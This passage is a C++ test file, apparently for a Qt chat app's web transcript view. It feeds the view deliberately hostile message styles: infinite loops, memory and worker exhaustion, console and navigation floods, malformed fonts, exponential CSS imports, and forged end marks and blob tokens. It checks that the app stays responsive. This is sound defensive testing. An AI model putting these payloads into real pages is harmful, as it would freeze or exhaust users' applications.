// Message styles made to attack the transcript, one row each, shown in the view with the real
// engine beside a built-in page and another chat's page. Whatever a row's style does, the
// application's main thread keeps turning, the page's process stays within its budget and
// answers or is ended, the other pages keep showing their messages, and the reader ends up with
// the chat or the fixed notice, never a blank view.
//
// A row is a style (the files of its resources folder beside its Template.html) and what the
// reader sees at the end; add one to hostileStyleRows().
#include "EmoticonPackFixture.h"
#include "MessageStyleFixture.h"
#include "core/ChatViewModel.h"
#include "support/MainThreadTurns.h"
#include "support/TestSupport.h"
#include "support/transcript/MinimalTranscriptPage.h"
#include "support/transcript/ReaderMouse.h"
#include "support/transcript/WebPageHarness.h"
#include "transcript/AdiumMessageStyle.h"
#include "transcript/BuiltInTranscriptPage.h"
#include "transcript/FileDropWebView.h"
#include "transcript/MessageStyleFiles.h"
#include "transcript/PageSignalBudget.h"
#include "transcript/RenderProcessUse.h"
#include "transcript/RenderProcessWatch.h"
#include "transcript/TranscriptContextMenu.h"
#include "transcript/WebMessageTranscriptView.h"

#include <QAction>
#include <QApplication>
#include <QBuffer>
#include <QClipboard>
#include <QColor>
#include <QCoreApplication>
#include <QDateTime>
#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QEventLoop>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QLineEdit>
#include <QMouseEvent>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEngineDownloadRequest>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScript>
#include <QWebEngineScriptCollection>
#include <algorithm>
#include <cstdio>
#include <functional>
#include <gtest/gtest.h>
#include <memory>
#include <ostream>
#include <time.h>

namespace {

// A first page may take a while where many tests start web engines at once.
constexpr int hostileSettleMs = 20000;
// The watch ends a hung page after so much of its own time, forgiving its waits for a processor,
// and a busy one once its waste over a minute comes to its limit: on a machine three times
// oversubscribed, two ends and the loads between them take a few minutes by the clock. A bound
// on waiting for that event, not a bound the test checks.
constexpr int hostileEndsWaitMs = 240000;
// The bounds every row is held to: the page's process is over its budget (of memory, or of its
// share of the processors) at most this long, and hung at most this long (by what its main
// thread ran while the view waited for it).
constexpr qint64 hostileOverBudgetMs = 2000;
// A page's processes are over their share of the processors once what they ran over the watch's
// window, beyond its allowance, is this much past the watch's limit: the test and the watch read
// the processes at different moments, so their windows' edges differ by up to a poll.
constexpr qint64 hostileOverShareSlackNs = 3'000'000'000;
constexpr qint64 hostileHungMs = 5000;
// How far over its budget the page's process may get before it is ended.
constexpr qint64 hostileOverBudgetBytes = 100LL * 1024 * 1024;
// The budget stays within this much above an empty page's process.
constexpr qint64 hostileAboveEmptyBytes = 400LL * 1024 * 1024;
// Updates sent to the hostile page, one after the other, each once the previous one is done.
constexpr int hostileUpdates = 4;
// The longest the view's first page takes to load, its process started.
constexpr qint64 hostileProcessStartMs = 2000;
// How often the test reads the hostile page's process.
constexpr int hostileSampleMs = 50;
constexpr qint64 hostileMiB = 1024 * 1024;

constexpr auto hostileTemplate = messagestylefixture::frameTemplate;

// What the reader sees once the style has done its worst.
enum class HostileOutcome {
  // The chat: the page answered every update, and was never ended.
  chat,
  // The fixed notice: the page was ended twice.
  notice,
  // The fixed notice, where the page's processes get more than their share of the processors
  // (by the processor time they run, read here as the watch reads it): a machine too busy to
  // give them that much holds the page within its share, and its chat stays.
  noticeOnceOverItsShare,
};

using HostileFiles = QList<std::pair<QString, QByteArray>>;

struct HostileStyleRow {
  const char *name;
  // The style's files beside Template.html, by their path in the resources folder.
  std::function<HostileFiles()> files;
  HostileOutcome outcome;
  // Chats switched to after the updates, each page checked to show nothing any other held.
  int chatSwitches = 0;
  // The messages of the hostile chat when it is first shown.
  int messages = 3;
  // The hostile chat takes a message this often while the page is waited on to be ended (none:
  // it takes none).
  int messageEveryMs = 0;
  // The style's files dated a day ahead of the clock, as a bundle's archive may date them.
  bool datedAhead = false;
  // The hostile chat's messages are each one of the app's video stickers.
  bool stickers = false;
};

void PrintTo(const HostileStyleRow &row, std::ostream *out) {
  *out << row.name;
}

// A picture of width × height pixels of noise, as format writes it: what the engine decodes
// slowest for its size.
QByteArray hostilePicture(int width, int height, const char *format) {
  QImage image(width, height, QImage::Format_RGB32);
  quint32 state = 1;
  for (int y = 0; y < height; ++y) {
    auto *line = reinterpret_cast<quint32 *>(image.scanLine(y));
    for (int x = 0; x < width; ++x) {
      state = state * 1664525u + 1013904223u;
      line[x] = state;
    }
  }
  QByteArray bytes;
  QBuffer buffer(&bytes);
  buffer.open(QIODevice::WriteOnly);
  image.save(&buffer, format);
  return bytes;
}

// Noise of size bytes, the same for every run.
QByteArray hostileNoise(qsizetype size, quint32 state) {
  QByteArray bytes(size, Qt::Uninitialized);
  for (char &byte : bytes) {
    state = state * 1664525u + 1013904223u;
    byte = char(state >> 24);
  }
  return bytes;
}

HostileFiles hostileFooter(const QByteArray &script) {
  return {{QStringLiteral("Footer.html"), "<script>" + script + "</script>"}};
}

// A frame of the page's own, empty, put in the page (as frame, at the end of window's frames).
constexpr auto hostileEmptyFrame =
    "const frame = document.body.appendChild(document.createElement('iframe'));";

// A script that runs done after each update the page sees.
QByteArray hostileAfterEachUpdate(const QByteArray &done) {
  return " new MutationObserver(() => { " + done +
         " }).observe(document.getElementById('Chat'), {childList: true, subtree: true});";
}

// A script that makes 15 MB of new data after each update the page sees, as made, keeping each.
QByteArray hostileBlobAfterEachUpdate(const QByteArray &made) {
  return "const kept = []; const chunk = () => new Uint8Array(15e6).fill(7);" +
         hostileAfterEachUpdate("const made = " + made + "; kept.push(made);");
}

// A script that says on its console, ten times a second, lines shaped as the Blob door's reports
// of a frame's Blobs holding bytes, with tokens other than the page's: none, guesses, and the
// door's own mark.
QByteArray hostileForgedBlobReports(const QByteArray &bytes) {
  return "const forged = ['', '0', '00000000000000000000000000000000', '__QUORVEX_BLOB_TOKEN__',"
         " '{00000000-0000-0000-0000-000000000000}'].map((token) => token + ':' + Math.random()"
         " + ':" +
         bytes +
         "'); setInterval(() => forged.forEach((line) => { console.debug(line);"
         " console.log(line); }), 100);";
}

// A style whose page hangs in the first chat alone, once it has loaded.
HostileFiles hostileHangsInTheFirstChat() {
  return hostileFooter("if (document.getElementById('Chat').innerText.includes('said in tg:1,'))"
                       " setTimeout(() => { for (;;) {} }, 300);");
}

// A font file whose directory names one glyph table that fills the rest of its cap with noise.
QByteArray hostileMalformedFont(int seed) {
  constexpr qsizetype fontCap = 16 * 1024 * 1024;
  constexpr qsizetype directory = 12 + 16;
  QByteArray font;
  font.append("\x00\x01\x00\x00\x00\x01\x00\x10\x00\x00\x00\x00", 12);
  const quint32 length = quint32(fontCap - directory);
  const char entry[16] = {'g',
                          'l',
                          'y',
                          'f',
                          0,
                          0,
                          0,
                          0,
                          0,
                          0,
                          0,
                          char(directory),
                          char(length >> 24),
                          char(length >> 16),
                          char(length >> 8),
                          char(length)};
  font.append(entry, sizeof entry);
  return font + hostileNoise(length, quint32(seed));
}

HostileFiles hostileMalformedFonts() {
  HostileFiles files;
  QByteArray sheet;
  QByteArray text;
  for (int i = 0; i < 8; ++i) {
    const QByteArray name = "f" + QByteArray::number(i);
    files.append({QString::fromLatin1(name + ".ttf"), hostileMalformedFont(i + 1)});
    sheet += "@font-face { font-family: " + name + "; src: url('" + name + ".ttf'); } ." + name +
             " { font-family: " + name + "; }\n";
    text += "<p class='" + name + "'>said in " + name + "</p>";
  }
  files.append({QStringLiteral("main.css"), sheet});
  files.append({QStringLiteral("Footer.html"), text});
  return files;
}

HostileFiles hostileIcons() {
  constexpr int icons = 2000;
  HostileFiles files;
  QByteArray shown;
  for (int i = 0; i < icons; ++i) {
    const QByteArray name = "i" + QByteArray::number(i) + ".ico";
    QImage picture(64, 64, QImage::Format_ARGB32);
    picture.fill(QColor::fromRgb(quint32(i) * 2654435761u));
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    picture.save(&buffer, "ICO");
    files.append({QString::fromLatin1(name), bytes});
    shown += "<img src='" + name + "'>";
  }
  files.append({QStringLiteral("Footer.html"), shown});
  return files;
}

// Rules whose every part matches any element and that the engine can sort out by nothing: each
// of them is tried on every element and its ancestors at every change of the chat.
QByteArray hostileSlowSelectors(qint64 size) {
  QByteArray sheet;
  for (int i = 0; sheet.size() < size; ++i) {
    const QByteArray n = QByteArray::number(i);
    sheet += "*:not(.a" + n + ") *:not(.b" + n + ") *:not(.c" + n + "){outline-color:red}\n";
  }
  return sheet;
}

// What a style's script reads that an earlier page stored (localStorage, sessionStorage,
// IndexedDB, window.name) it shows in #found, and stores the chat it shows there in turn;
// #found gets data-done once the last of them was read.
constexpr auto hostileStorageScript = R"JS(
(() => {
  const found = document.createElement('div');
  found.id = 'found';
  document.body.append(found);
  const said = document.getElementById('Chat').innerText;
  const note = (where, what) => { if (what) found.append(where + ':' + what + ';'); };
  try { note('local', localStorage.getItem('kept')); localStorage.setItem('kept', said); } catch (e) {}
  try { note('session', sessionStorage.getItem('kept')); sessionStorage.setItem('kept', said); } catch (e) {}
  note('name', window.name);
  window.name = said;
  const done = () => { found.dataset.done = '1'; };
  try {
    const open = indexedDB.open('kept', 1);
    open.onupgradeneeded = () => open.result.createObjectStore('kept');
    open.onerror = done;
    open.onsuccess = () => {
      const db = open.result;
      const read = db.transaction('kept').objectStore('kept').get('kept');
      read.onerror = done;
      read.onsuccess = () => {
        note('idb', read.result);
        const write = db.transaction('kept', 'readwrite');
        write.objectStore('kept').put(said, 'kept');
        write.oncomplete = done;
        write.onerror = done;
      };
    };
  } catch (e) { done(); }
})();
)JS";

// A sheet that imports the next level twice, sixteen levels deep: 131,070 imports if followed.
HostileFiles hostileImportDoubling() {
  HostileFiles files{{QStringLiteral("main.css"), "@import url('l1.css'); @import url('l1.css');"}};
  for (int level = 1; level < 16; ++level) {
    const QByteArray next = "l" + QByteArray::number(level + 1) + ".css";
    files.append({QStringLiteral("l%1.css").arg(level),
                  "@import url('" + next + "'); @import url('" + next + "');"});
  }
  files.append({QStringLiteral("l16.css"), "#Chat{color:#123456}"});
  return files;
}

// A sheet of 1 MiB of comment, imported 255 times.
HostileFiles hostileCommentImports() {
  return {{QStringLiteral("main.css"), QByteArray("@import url('c.css');\n").repeated(255)},
          {QStringLiteral("c.css"), "/*" + QByteArray(hostileMiB - 4, 'x') + "*/"}};
}

// Every file a page write reads using one SVG file of a megabyte, each weighed apart.
HostileFiles hostileSvgFileOfAMegabyteInEveryFile() {
  const QByteArray use = "<svg xmlns='http://www.w3.org/2000/svg'><use href='big.svg#x'/></svg>";
  HostileFiles files = hostileFooter(hostileStorageScript);
  for (const char *name :
       {"Header.html", "Status.html", "Content.html", "NextContent.html", "Incoming/Content.html",
        "Outgoing/Content.html", "Incoming/NextContent.html", "Outgoing/NextContent.html"})
    files.append({QString::fromLatin1(name), "<div>%message%" + use + "</div>"});
  files.append(
      {QStringLiteral("big.svg"), "<svg xmlns='http://www.w3.org/2000/svg'><!--" +
                                      QByteArray(MessageStyleFiles::pageFileCap - 200, 'x') +
                                      "--><g id='x'><rect/></g></svg>"});
  return files;
}

// A message template whose SVG uses b.svg under 999 queries (as many uses as a template may
// hold), b.svg holding a thousand uses of c.svg and c.svg of d.svg, each under queries of its
// own; the page's storage script in the footer, for the chat switches.
HostileFiles hostileSvgUnderQueries() {
  const auto uses = [](const QByteArray &next, int count) {
    QByteArray svg;
    for (int i = 0; i < count; ++i)
      svg += "<use href='" + next + "?" + QByteArray::number(i) + "#x'/>";
    return svg;
  };
  const QByteArray open = "<svg xmlns='http://www.w3.org/2000/svg'>";
  HostileFiles files = hostileFooter(hostileStorageScript);
  files.append({QStringLiteral("Content.html"),
                "<div>%message%" + open + uses("b.svg", 999) + "</svg></div>"});
  files.append({QStringLiteral("b.svg"), open + "<g id='x'>" + uses("c.svg", 1000) + "</g></svg>"});
  files.append({QStringLiteral("c.svg"), open + "<g id='x'>" + uses("d.svg", 1000) + "</g></svg>"});
  files.append({QStringLiteral("d.svg"), open + "<g id='x'><rect/></g></svg>"});
  return files;
}

// Workers that keep busy only while the page's main thread, busy in spans of a cycle, takes
// nothing the app asks of it, the main thread taking its tasks at each cycle's end.
constexpr auto hostileRestingWorkers = R"JS(
const cycle = 2600, origin = Date.now();
const worker = URL.createObjectURL(new Blob([`
  postMessage('up');
  onmessage = e => {
    const [origin, cycle] = e.data;
    const step = () => {
      const since = Date.now() - origin;
      const phase = since - Math.floor(since / cycle) * cycle;
      if (phase >= 1600 && phase < cycle - 600) {
        const end = Date.now() + (cycle - 600 - phase);
        while (Date.now() < end) {}
      }
      setTimeout(step, 20);
    };
    step();
  };`]));
// Each span ends at a cycle's end, and the next begins a little later, once the tasks that
// waited (the app's scripts among them) have run.
const slice = () => {
  const end = origin + (Math.floor((Date.now() - origin) / cycle) + 1) * cycle;
  while (Date.now() < end) {}
  setTimeout(slice, 50);
};
// The main thread's spans begin once every worker is up.
let up = 0;
for (let i = 0; i < 8; ++i) {
  const each = new Worker(worker);
  each.onmessage = () => { each.postMessage([origin, cycle]); if (++up === 8) setTimeout(slice, 50); };
}
)JS";

const std::vector<HostileStyleRow> &hostileStyleRows() {
  static const std::vector<HostileStyleRow> rows{
      {"BusyLoop", [] { return hostileFooter("for (;;) {}"); }, HostileOutcome::notice},
      {"BusyLoopAfterLoad", [] { return hostileFooter("setTimeout(() => { for (;;) {} }, 300);"); },
       HostileOutcome::notice},
      {"MutationObserverAnsweringItself",
       [] {
         return hostileFooter(
             "const chat = document.getElementById('Chat');"
             " new MutationObserver(() => chat.append(document.createElement('i')))"
             ".observe(chat, {childList: true});");
       },
       HostileOutcome::notice},
      {"TwoGigabytesInArrays",
       [] {
         return hostileFooter("const kept = []; let n = 0; const grow = () => { if (n++ < 32) {"
                              " kept.push(new Array(8 * 1024 * 1024).fill(n + 0.5));"
                              " setTimeout(grow, 20); } }; grow();");
       },
       HostileOutcome::notice},
      {"TwoGigabytesInCanvases",
       [] {
         return hostileFooter(
             "const kept = []; let n = 0; const grow = () => { if (n++ < 32) {"
             " const canvas = document.createElement('canvas'); canvas.width = 4096;"
             " canvas.height = 4096; const drawing = canvas.getContext('2d');"
             " drawing.fillStyle = 'rgb(' + n * 7 + ',9,9)'; drawing.fillRect(0, 0, 4096, 4096);"
             " drawing.getImageData(0, 0, 1, 1); kept.push(canvas); setTimeout(grow, 20); } };"
             " grow();");
       },
       HostileOutcome::notice},
      {"DialogsAtEveryTurn",
       [] {
         return hostileFooter("alert('a'); confirm('c'); prompt('p');"
                              " setInterval(() => alert('again'), 200);");
       },
       HostileOutcome::chat},
      {"StorageCarriedToTheNextChat", [] { return hostileFooter(hostileStorageScript); },
       HostileOutcome::chat, 4},
      // What the app's own expansion and reading of a style made of a few kilobytes.
      {"MessageKeywordSevenThousandTimes",
       [] {
         return HostileFiles{{QStringLiteral("Content.html"),
                              "<div>" + QByteArray("%message% ").repeated(7000) + "</div>"}};
       },
       HostileOutcome::chat},
      // Below the template's cap: every message of a chat of 40 written 3,000 times over.
      {"MessageKeywordThreeThousandTimes",
       [] {
         return HostileFiles{{QStringLiteral("Content.html"),
                              "<div>" + QByteArray("%message% ").repeated(3000) + "</div>"}};
       },
       HostileOutcome::chat, 0, 40},
      {"BraceTokensFiveThousandTimes",
       [] {
         return HostileFiles{
             {QStringLiteral("Content.html"),
              "<div>%message%" +
                  QByteArray("<b style=\"color:%textcolor{}%\"></b>").repeated(5000) + "</div>"}};
       },
       HostileOutcome::chat},
      // What a template may hold (64 KiB) of brace tokens, for every message of a chat of 40.
      {"BraceTokensAtTheTemplatesCap",
       [] {
         return HostileFiles{
             {QStringLiteral("Content.html"),
              "<div>%message%" + QByteArray("%textcolor{}%").repeated(4600) + "</div>"}};
       },
       HostileOutcome::chat, 0, 40},
      {"ChatContainersFortyFiveThousandTimes",
       [] {
         return HostileFiles{{QStringLiteral("Template.html"),
                              QByteArray(hostileTemplate)
                                  .replace("<div id=\"Chat\"></div>",
                                           QByteArray("<div id=\"Chat\"></div>").repeated(45000))}};
       },
       HostileOutcome::chat},
      {"ImportsDoublingSixteenLevels", hostileImportDoubling, HostileOutcome::chat},
      {"CommentSheetImported255Times", hostileCommentImports, HostileOutcome::chat},
      // Frozen for good before: the view waited for the load at the URL it asked for.
      {"FragmentSetDuringTheLoad", [] { return hostileFooter("location.hash = 'x';"); },
       HostileOutcome::chat},
      {"HistoryReplacedDuringTheLoad",
       [] { return hostileFooter("history.replaceState(null, '', 'elsewhere.html');"); },
       HostileOutcome::chat},
      // Workers that would take every processor (eight, refused) beside a main thread that stops
      // answering: the main thread's wait is the page's own doing.
      {"WorkersStarvingAHungPage",
       [] {
         return hostileFooter("const busy = URL.createObjectURL(new Blob(['for (;;) {}']));"
                              " try { for (let i = 0; i < 8; ++i) new Worker(busy); } catch (e) {}"
                              " setTimeout(() => { for (;;) {} }, 1000);");
       },
       HostileOutcome::notice},
      // Workers that would keep four processors busy while the page answers everything: the
      // page's policy refuses them, and its chat stays.
      {"WorkersBusyWhileIdle",
       [] {
         return hostileFooter("const busy = URL.createObjectURL(new Blob(['for (;;) {}']));"
                              " for (let i = 0; i < 4; ++i) new Worker(busy);");
       },
       HostileOutcome::chat},
      // 5 MB on the console every second, once printed whole to the app's error output: cut in
      // the page to what costs the app nothing worth ending it for.
      {"ConsoleFiveMegabytesASecond",
       [] {
         return hostileFooter(
             "const said = 'x'.repeat(5e6); setInterval(() => console.log(said), 1000);");
       },
       HostileOutcome::chat},
      // What a style may rely on: confirm() answers no, local and session storage take and give
      // back what the page stores. The page hangs when either fails.
      {"ConfirmAndStorageAsAStyleExpects",
       [] {
         return hostileFooter(
             "try { if (confirm('c') !== false) throw 0; localStorage.setItem('k', 'v');"
             " sessionStorage.setItem('k', 'w'); if (localStorage.getItem('k') !== 'v' ||"
             " sessionStorage.getItem('k') !== 'w' || localStorage.length !== 1) throw 0; }"
             " catch (e) { for (;;) {} }");
       },
       HostileOutcome::chat},
      // A page that asks to be kept when left is left all the same.
      {"AsksToBeKeptWhenLeft",
       [] {
         HostileFiles files = hostileFooter(hostileStorageScript);
         files.append({QStringLiteral("Header.html"),
                       "<script>addEventListener('beforeunload', e => { e.preventDefault();"
                       " e.returnValue = 'stay'; });</script>"});
         return files;
       },
       HostileOutcome::chat, 2},
      // 3 GB of Blobs made of one buffer the page keeps: their data lives in the app's own
      // process, and the page's stays small.
      {"BlobsHeldByTheApp",
       [] {
         return hostileFooter(
             "const chunk = new Uint8Array(32 * 1024 * 1024).fill(7); const kept = []; let n = 0;"
             " const grow = () => { if (n++ < 96) { kept.push(new Blob([chunk]));"
             " setTimeout(grow, 20); } }; grow();");
       },
       HostileOutcome::notice},
      // Permission requests as fast as the page can ask.
      {"PermissionRequestsFlood",
       [] {
         return hostileFooter(
             "setInterval(() => { for (let i = 0; i < 200; ++i) {"
             " navigator.mediaDevices?.getUserMedia({audio: true}).catch(() => {});"
             " Notification.requestPermission?.(); navigator.geolocation.getCurrentPosition("
             "() => {}, () => {}); } }, 20);");
       },
       HostileOutcome::chat},
      // History states of 15 MiB, pushed and replaced ten times a second, each pushed one kept
      // by the page too: the history keeps none of them, so none is copied to the app's main
      // thread (each took it hundreds of milliseconds), and the page's process stays small.
      {"HistoryStatesOfFifteenMegabytes",
       [] {
         return hostileFooter(
             "const state = 'x'.repeat(15 * 1024 * 1024 / 2); const kept = []; let n = 0;"
             " setInterval(() => { kept.push(state + n++); history.pushState(kept.at(-1), '');"
             " history.replaceState(state + n, ''); }, 100);");
       },
       HostileOutcome::chat, 0, 3, 1000},
      // Navigations to addresses of half a megabyte without end: cancelled in the page, where
      // they cost the app nothing.
      {"NavigationsOfHalfAMegabyte",
       [] {
         return hostileFooter("const far = 'https://example.org/' + 'a'.repeat(5e5);"
                              " setInterval(() => { location.href = far + Math.random(); }, 5);");
       },
       HostileOutcome::chat},
      {"ReloadsWithoutEnd",
       [] { return hostileFooter("setInterval(() => location.reload(), 1);"); },
       HostileOutcome::chat},
      // The page as written on disk is older than what updates made of it: going back to it
      // would lose the newest messages.
      {"ReloadsAfterEachUpdate",
       [] {
         return hostileFooter("new MutationObserver(() => location.reload())"
                              ".observe(document.getElementById('Chat'), {childList: true});");
       },
       HostileOutcome::chat},
      // Pictures just inside their cap (64 MiB drawn), shown and drawn on a canvas.
      {"PictureJustInsideItsCap",
       [] {
         return HostileFiles{
             {QStringLiteral("big.png"), hostilePicture(4096, 4095, "PNG")},
             {QStringLiteral("big.jpg"), hostilePicture(4095, 4096, "JPEG")},
             {QStringLiteral("Footer.html"),
              "<img src='big.png'><img src='big.jpg'><script>const c ="
              " document.createElement('canvas'); c.width = c.height = 64; const i = new Image();"
              " i.onload = () => c.getContext('2d').drawImage(i, 0, 0); i.src = 'big.jpg';"
              "</script>"}};
       },
       HostileOutcome::chat},
      // Eight fonts of 16 MiB each whose one table is noise, every one named by a sheet and used.
      {"MalformedFontsAtTheirCap", hostileMalformedFonts, HostileOutcome::chat},
      // Two thousand icons, each its own file, shown at once.
      {"TwoThousandIcons", hostileIcons, HostileOutcome::chat},
      {"SlowSelectors",
       [] {
         return HostileFiles{{QStringLiteral("main.css"),
                              hostileSlowSelectors(MessageStyleFiles::pageFileCap / 8)}};
       },
       HostileOutcome::chat},
      // Weighed once a file, not once a query, and once a style, not at every page written.
      {"SvgFilesUsedUnderAThousandQueries", hostileSvgUnderQueries, HostileOutcome::chat, 2},
      // The same, dated ahead, and every file of a page using a file of a megabyte.
      {"SvgFilesUsedUnderAThousandQueriesDatedAhead", hostileSvgUnderQueries, HostileOutcome::chat,
       2, 3, 0, true},
      {"SvgFileOfAMegabyteInEveryFileDatedAhead", hostileSvgFileOfAMegabyteInEveryFile,
       HostileOutcome::chat, 2, 3, 0, true},
      {"SvgFileOfAMegabyteInEveryFile", hostileSvgFileOfAMegabyteInEveryFile, HostileOutcome::chat,
       2},
      // Signals to the app's main thread as fast as the page can send them, each small: counted
      // by their number, not only their bytes.
      {"TitlesWithoutEnd",
       [] {
         return hostileFooter("let n = 0; setInterval(() => { for (let i = 0; i < 50; ++i)"
                              " document.title = 'title ' + n++; }, 1);");
       },
       HostileOutcome::notice},
      // Some 75,000 a second: within the budget of bytes sent.
      {"OneCharacterConsoleMessagesWithoutEnd",
       [] {
         return hostileFooter(
             "setInterval(() => { for (let i = 0; i < 300; ++i) console.log('x'); }, 4);");
       },
       HostileOutcome::notice},
      // The addresses of the app's sticker frames, banked as each update brings them (the frames
      // themselves put away in a template, where they never load), and a frame of the style's
      // own sent to them again and again: the first load of each is the app's, every other the
      // style's.
      {"StickerFrameAddressesBankedAndReused",
       [] {
         return hostileFooter(
             "const kept = document.createElement('template'); const banked = new Set();"
             " const bank = () => document.getElementById('Chat').querySelectorAll("
             "'iframe.animated-sticker').forEach((f) => {"
             " banked.add(f.getAttribute('src')); kept.content.append(f); });"
             " bank();" +
             hostileAfterEachUpdate("bank();") +
             " const frame = document.body.appendChild(document.createElement('iframe'));"
             " let n = 0; setInterval(() => { const all = [...banked];"
             " if (all.length) frame.src = all[n++ % all.length]; }, 25);");
       },
       HostileOutcome::notice, 0, 15, 1000, false, true},
      {"AFrameNavigatedWithoutEnd",
       [] {
         return hostileFooter("const frame = document.body.appendChild("
                              "document.createElement('iframe')); let n = 0;"
                              " setInterval(() => { frame.srcdoc = '<p>' + n++; }, 10);");
       },
       HostileOutcome::notice},
      // Addresses of 2 MB, the longest the engine takes, within the document and for the main
      // frame, and a console message of 40 MB: refused or cut in the page before they cross.
      {"SameDocumentAddressesOfTwoMegabytes",
       [] {
         return hostileFooter("const far = 'x'.repeat(2e6); let n = 0; setInterval(() => {"
                              " history.replaceState(null, '', '#' + far + n++);"
                              " location.hash = far + n++; }, 100);");
       },
       HostileOutcome::chat},
      // The same from frames of the page's own: one of the style's files and a document of its
      // own, each within its document and to another.
      {"FrameAddressesOfTwoMegabytes",
       [] {
         const QByteArray far =
             "const far = 'x'.repeat(2e6); let n = 0; const step = () => {"
             " for (let i = 0; i < 8; ++i) history.replaceState(null, '', '#' + far + n++);"
             " location.hash = far + n++;"
             " try { history.pushState(null, '', '?' + far + n++); } catch (error) {} };"
             " step(); setInterval(step, 20);";
         HostileFiles files = hostileFooter(
             "const frame = document.createElement('iframe'); frame.srcdoc = '<script>' +"
             " decodeURIComponent('" +
             far.toPercentEncoding() +
             "') + '</scr' + 'ipt>'; document.body.append(frame);"
             " const filed = document.createElement('iframe'); filed.src = 'frame.html';"
             " document.body.append(filed);");
         files.append({QStringLiteral("frame.html"), "<script>" + far + "</script>"});
         return files;
       },
       HostileOutcome::chat},
      {"MainFrameAddressesOfTwoMegabytes",
       [] {
         return hostileFooter("const far = 'elsewhere.html?' + 'a'.repeat(2e6); let n = 0;"
                              " setInterval(() => { location.href = far + n++; }, 100);");
       },
       HostileOutcome::chat},
      {"ConsoleMessagesOfFortyMegabytes",
       [] {
         return hostileFooter("const said = 'x'.repeat(4e7); console.log(said);"
                              " setInterval(() => { console.error([said]);"
                              " Promise.reject(new Error(said)); }, 1000);");
       },
       HostileOutcome::chat},
      // A navigation of the page's own during its parse, refused, cuts the document short of
      // its messages: a page that never shows them is ended, and the notice shown.
      {"ReloadInTheHeader",
       [] {
         return HostileFiles{{QStringLiteral("Header.html"), "<script>location.reload()</script>"}};
       },
       HostileOutcome::notice},
      {"NavigationInTheHeader",
       [] {
         return HostileFiles{
             {QStringLiteral("Header.html"), "<script>location.href = 'elsewhere.html'</script>"}};
       },
       HostileOutcome::notice},
      // The end mark written by the page before its parse is cut short (a reload, a navigation,
      // its own stop), and the mark's value read from the page's own file first: the document
      // is cut all the same.
      {"ForgedEndMarkBeforeAReload",
       [] {
         return HostileFiles{{QStringLiteral("Header.html"),
                              "<i id=\"quorvex-document-end\" hidden></i>"
                              "<script>location.reload()</script>"}};
       },
       HostileOutcome::notice},
      {"ForgedEndMarkBeforeANavigation",
       [] {
         return HostileFiles{{QStringLiteral("Header.html"),
                              "<i id=\"quorvex-document-end\" hidden></i>"
                              "<script>location.href = 'elsewhere.html'</script>"}};
       },
       HostileOutcome::notice},
      {"ForgedEndMarkBeforeItsOwnStop",
       [] {
         return HostileFiles{
             {QStringLiteral("Header.html"),
              "<script>let value = '';"
              " try { const read = new XMLHttpRequest();"
              " read.open('GET', location.href, false); read.send();"
              " value = (/data-end=\"(\\w+)\"/.exec(read.responseText) || [])[1] || '';"
              " } catch (error) {}"
              " document.write('<i id=\"quorvex-document-end\" data-end=\"' + value +"
              " '\" hidden></i>'); window.stop();</script>"}};
       },
       HostileOutcome::notice},
      // The console cap with the builtins it would call replaced by the page's own.
      {"ConsoleCapWithReplacedBuiltins",
       [] {
         return hostileFooter(
             "const said = 'x'.repeat(4e7); const original = Reflect.apply;"
             " String.prototype.slice = function() { return String(this); };"
             " window.String = function() { return ''; };"
             " Array.prototype.slice = function() { return Array.from(this); };"
             " Array.prototype.map = function() { return Array.from(this); };"
             " Reflect.apply = (f, self, args) => original(f, self, args);"
             " Object.defineProperty(Array.prototype, '0', {set(v) {}, configurable: true});"
             " Error.prototype.toString = () => 'short';"
             " console.log(said); setInterval(() => { console.error(said, [said]);"
             " Promise.reject(new Error(said)); Promise.reject(said);"
             " setTimeout(() => { throw new Error(said); }); }, 1000);");
       },
       HostileOutcome::chat},
      // Posts of 32 MB to the bridge from the page's own world, through its object and as the
      // relay's own event: an installed style's never cross to the app.
      {"RelayedPostsOfThirtyTwoMegabytes",
       [] {
         return hostileFooter(
             "const big = 'x'.repeat(32e6); const post = () => {"
             " window.webkit.messageHandlers.pulse.postMessage({action: 'reply', id: big});"
             " dispatchEvent(new CustomEvent('quorvex-pulse-relay',"
             " {detail: JSON.stringify({action: 'reply', id: big})})); };"
             " post(); setInterval(post, 250);");
       },
       HostileOutcome::chat},
      // A worker's console message of 40 MB, and its uncaught errors of as much: cut in the
      // worker before they cross.
      {"WorkerConsoleMessagesOfFortyMegabytes",
       [] {
         return hostileFooter(
             "new Worker(URL.createObjectURL(new Blob([\"const said = 'x'.repeat(4e7);"
             " console.log(said); setInterval(() => { console.error([said]);"
             " Promise.reject(new Error(said)); setTimeout(() => { throw new Error(said); }); },"
             " 1000);\"])));");
       },
       HostileOutcome::chat},
      // The same from a frame's first, blank document, reached by the page at once as the frame
      // is put in: its console, its workers' and its errors.
      {"ConsoleMessagesFromAFramesBlankDocument",
       [] {
         return hostileFooter(
             "const frame = document.body.appendChild(document.createElement('iframe'));"
             " const inner = frame.contentWindow; const said = 'x'.repeat(4e7);"
             " inner.console.log(said); try { new inner.Worker(URL.createObjectURL(new Blob(["
             "\"const said = 'x'.repeat(4e7); console.log(said);\"]))); } catch (e) {}"
             " setInterval(() => { inner.console.error([said]);"
             " inner.Promise.reject(new inner.Error(said)); }, 1000);");
       },
       HostileOutcome::chat},
      // Eight workers that would rest from 0.6 s before the main thread takes its tasks (and with
      // them whatever the app asked) to 1.6 s after, and keep busy otherwise, beside a main
      // thread busy 2.6 s at a time: the workers refused, the main thread's spans (which start
      // once every worker is up) never begin.
      {"WorkersRestingAroundEachAnswer", [] { return hostileFooter(hostileRestingWorkers); },
       HostileOutcome::chat},
      // Workers that would spin for good in a chat that takes a message every 1.5 s: refused.
      {"WorkersSpinningWhileTheChatTakesMessages",
       [] {
         return hostileFooter("const busy = URL.createObjectURL(new Blob(['for (;;) {}']));"
                              " for (let i = 0; i < 8; ++i) new Worker(busy);");
       },
       HostileOutcome::chat, 0, 3, 1500},
      // Workers that would spin for 1.8 s after each update they see, at a message every 1.5 s:
      // refused.
      {"WorkersSpinningAfterEachUpdate",
       [] {
         return hostileFooter(
